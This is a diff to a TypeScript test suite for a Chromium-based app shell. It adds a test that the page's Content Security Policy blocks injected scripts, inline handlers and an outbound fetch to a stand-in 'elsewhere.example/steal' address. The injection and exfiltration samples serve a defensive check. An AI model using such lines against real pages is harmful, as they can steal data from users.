@@ -16,6 +16,7 @@ import type { Shell } from '../../shell'
 import { requestInstanceLock } from '../single-instance'
 import { RELAUNCH_EXIT_CODE } from '../types'
 import { findChromium } from './find'
+import { pagePolicy } from './csp'
 import { ChromiumHost } from './host'
 import type { ChromiumWindow } from './window'
 import { MapState, XConnection } from './x11/connection'
@@ -25,9 +26,14 @@ const chromiumPath = findChromium()
 const haveDisplayTools = ['Xvfb', 'openbox'].every((tool) => spawnSync('sh', ['-c', `command -v ${tool}`]).status === 0)
 const repoRoot = resolve(__dirname, '..', '..', '..', '..')
 
-// The page calls the bridge the way the window page does at start.
+// The page calls the bridge the way the window page does at start, from a packaged script as the window
+// page does: its policy allows no inline script.
 const INDEX = `<!doctype html><title>Fixture</title><link rel="icon" href="/icon.svg">
-<script>
+<script src="/start.js"></script>
+<body style="margin:0"><div id="bar" style="height:30px;background:#ddd"></div>
+<iframe id="site" src="${'SITE'}"></iframe><iframe id="same" src="/frame.html"></iframe></body>`
+
+const START = `
   window.__got = { updates: [], full: [], platform: null, settings: window.__VELMORA_SETTINGS__ || null }
   const b = window.shellBridge
   if (location.hash === '#/bbs') b.setTitle('绘本资源论坛')
@@ -37,17 +43,23 @@ const INDEX = `<!doctype html><title>Fixture</title><link rel="icon" href="/icon
   b.onUpdateMessage((m) => __got.updates.push(m))
   b.onFullStatusChange((f) => __got.full.push(f))
   b.checkUpdate()
-</script>
-<body style="margin:0"><div id="bar" style="height:30px;background:#ddd"
-  onmousemove="window.__overBar = true"
-  onmousedown="window.__pressed = true; shellBridge.startDrag({ x: event.clientX, y: event.clientY })" ondblclick="shellBridge.toggleMaximize()"></div>
-<iframe id="site" src="${'SITE'}"></iframe><iframe id="same" src="/frame.html"></iframe></body>`
+  document.addEventListener('DOMContentLoaded', () => {
+    const bar = document.getElementById('bar')
+    bar.addEventListener('mousemove', () => (window.__overBar = true))
+    bar.addEventListener('mousedown', (event) => {
+      window.__pressed = true
+      shellBridge.startDrag({ x: event.clientX, y: event.clientY })
+    })
+    bar.addEventListener('dblclick', () => shellBridge.toggleMaximize())
+  })
+`
 
-const FRAME = `<!doctype html><script>
+const FRAME_SCRIPT = `
   window.__frame = { bridge: typeof window.shellBridge, binding: typeof window.__velmoraShell__ }
   const c = window.__playwright__binding__controller__
   if (c) c.callBinding('__velmoraShell__', 'set-title', 'from a frame').catch(() => {})
-</script>`
+`
+const FRAME = `<!doctype html><script>${FRAME_SCRIPT}</script>`
 
 interface Running {
   host: ChromiumHost
@@ -78,7 +90,9 @@ beforeAll(async () => {
   pageRoot = join(base, 'renderer')
   mkdirSync(pageRoot)
   writeFileSync(join(pageRoot, 'index.html'), INDEX.replace('SITE', `${siteUrl}/frame`))
-  writeFileSync(join(pageRoot, 'frame.html'), FRAME)
+  writeFileSync(join(pageRoot, 'start.js'), START)
+  writeFileSync(join(pageRoot, 'frame.html'), '<!doctype html><script src="/frame.js"></script>')
+  writeFileSync(join(pageRoot, 'frame.js'), FRAME_SCRIPT)
   copyFileSync(join(repoRoot, 'public', 'icons', 'app.svg'), join(pageRoot, 'icon.svg'))
   writeFileSync(join(base, 'secret.txt'), 'not for pages')
 })
@@ -107,7 +121,7 @@ async function run(options: { headless?: boolean; env?: NodeJS.ProcessEnv } = {}
     userDataPath: dataDir,
     executablePath: chromiumPath!,
     headless: options.headless ?? true,
-    pageSettings: async () => ({ baseApi: siteUrl, contentKey: 'k'.repeat(16) }),
+    pageSettings: async () => ({ baseApi: siteUrl, webSite: siteUrl, contentKey: 'k'.repeat(16) }),
     exitProcess: (code) => exits.push(code),
   })
   if (options.env?.DISPLAY) process.env.DISPLAY = options.env.DISPLAY
@@ -175,7 +189,7 @@ describe.skipIf(!chromiumPath)('the Chromium host, headless', () => {
     const seen = await got(app.main())
     expect(seen.platform).toBe(process.platform)
     expect(seen.full).toEqual([false])
-    expect(seen.settings).toEqual({ baseApi: siteUrl, contentKey: 'kkkkkkkkkkkkkkkk' })
+    expect(seen.settings).toEqual({ baseApi: siteUrl, webSite: siteUrl, contentKey: 'kkkkkkkkkkkkkkkk' })
   })
 
   it('framed pages get no bridge, and what they send is dropped', async () => {
@@ -200,6 +214,39 @@ describe.skipIf(!chromiumPath)('the Chromium host, headless', () => {
       return Promise.all(paths.map(async (p) => (await fetch(p)).status))
     })
     expect(statuses).toEqual([200, 200, 404, 404, 404])
+  })
+
+  it("serves the page with its policy: the web site's frame loads, what is injected into the page does not run", async () => {
+    const main = app.main()
+    const policy = await main.evaluate(async () => (await fetch('/index.html')).headers.get('content-security-policy'))
+    expect(policy).toBe(pagePolicy({ baseApi: siteUrl, webSite: siteUrl, contentKey: 'k'.repeat(16) }))
+    expect(policy).toContain(`frame-src 'self' ${siteUrl}`)
+    // The page started under it (its start-up calls arrived), and the web site's frame ran its script.
+    await poll(() => main.frames().length).toBe(3)
+    const site = main.frames().find((f) => f.url().startsWith(siteUrl))!
+    await poll(() => site.evaluate(() => typeof (window as unknown as { __frame?: unknown }).__frame)).toBe('object')
+    const refused = await main.evaluate(async () => {
+      const seen: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective))
+      const w = window as unknown as Record<string, unknown>
+      const script = document.createElement('script')
+      script.textContent = 'window.__injected = "script"'
+      document.body.append(script)
+      const holder = document.createElement('div')
+      holder.innerHTML = '<img src="/icon.svg" onload="window.__injected = \'handler\'">'
+      document.body.append(holder)
+      const outside = await fetch('https://elsewhere.example/steal').then(
+        () => 'sent',
+        () => 'refused',
+      )
+      await new Promise((r) => setTimeout(r, 300))
+      return { injected: w.__injected ?? null, outside, seen: [...new Set(seen)].sort() }
+    })
+    expect(refused).toEqual({
+      injected: null,
+      outside: 'refused',
+      seen: ['connect-src', 'script-src-attr', 'script-src-elem'],
+    })
   })
 
   it('a window never leaves the app origin and pages cannot open windows of their own', async () => {
